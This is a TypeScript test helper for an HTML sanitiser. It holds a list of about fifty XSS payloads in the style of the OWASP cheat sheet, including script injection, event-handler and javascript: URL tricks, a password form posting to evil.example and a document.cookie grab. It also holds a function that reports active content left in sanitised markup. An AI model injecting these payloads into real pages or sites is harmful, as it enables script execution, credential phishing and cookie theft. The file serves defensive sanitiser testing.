/** Hostile markup in the manner of the DOMPurify fixtures and the OWASP XSS cheat sheet. */
export const HOSTILE_HTML = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="javascript:alert(1)">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<svg onload=alert(1)><circle r="10"/></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href=" &#14;  javascript:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="/main/profile">in-app path</a>',
  '<a href="https://ok.example" onclick="alert(1)" target="_self">x</a>',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<form action="https://evil.example"><input name="password"><button>send</button></form>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<p style="position:fixed;inset:0">cover</p>',
  '<style>body{display:none}</style><p>x</p>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<details open ontoggle=alert(1)>',
  '<body onload=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<input autofocus onfocus=alert(1)>',
  '<select onfocus=alert(1) autofocus>',
  '<textarea onfocus=alert(1) autofocus>',
  '<keygen autofocus onfocus=alert(1)>',
  '<template><script>alert(1)</script></template>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<img src=x id=location name=cookie>',
  '<form id="test"></form><button form="test" formaction="javascript:alert(1)">X</button>',
  '<a id="x" href="https://ok.example" ping="https://evil.example/track">x</a>',
  '<img srcset="javascript:alert(1) 1x">',
  '"><script>alert(document.cookie)</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  '<div class="ion-page" id="app">overlay</div>',
  '<a href="https://ok.example" class="button" style="display:block">x</a>',
]

/** Elements and attributes that may not survive sanitising, and the addresses that may. */
export const ACTIVE_ELEMENTS =
  'script, style, iframe, frame, object, embed, form, input, button, textarea, select, option, link, meta, base, svg, math, video, audio, source, template, noscript, marquee, keygen'
/**
 * Compared as whole names against the lower-cased attribute name, so entries here must be lower
 * case. Event handlers need no entry, because `activeContent` catches them by their "on" prefix.
 */
export const ACTIVE_ATTRIBUTES = ['style', 'class', 'id', 'name', 'srcset', 'srcdoc', 'action', 'formaction', 'xlink:href', 'ping', 'background', 'target']
export const SAFE_ADDRESS = /^(?:https?:\/\/|mailto:|tel:|sms:)/i

/** Everything that could act or restyle the app in sanitised markup (runs in a page or a DOM). */
export function activeContent(html: string, elements = ACTIVE_ELEMENTS, attributes = ACTIVE_ATTRIBUTES, safe = SAFE_ADDRESS): string[] {
  // Markup parsed into a template belongs to an inert document: scripts do not run, images do not
  // load and handlers do not fire while it is inspected. Using an ordinary attached element would
  // set the samples off.
  const host = document.createElement('template')
  // The real HTML parser does the reading, so the checks see what a page would see: character
  // references are decoded and broken nesting is repaired before any name or address is compared.
  host.innerHTML = html
  const found: string[] = []
  // All element findings come first, followed by the attribute findings in document order. A
  // template nested in the markup is reported by its own tag, since selectors do not reach into
  // its content.
  host.content.querySelectorAll(elements).forEach((el) => found.push(`<${el.tagName.toLowerCase()}>`))
  host.content.querySelectorAll('*').forEach((el) => {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on')) found.push(`${name} handler`)
      if (attributes.includes(name)) found.push(`${name}=`)
      // The address is trimmed before the test but reported as it was written. Relative and empty
      // addresses count as findings too: `src=x` gives "src=x". An `xlink:href` is caught by the
      // attribute list instead, whatever its address.
      if ((name === 'href' || name === 'src') && !safe.test(attr.value.trim())) found.push(`${name}=${attr.value}`)
    }
  })
  // An empty array means nothing was found. Repeats are kept, so two scripts give two "<script>"
  // entries.
  return found
}
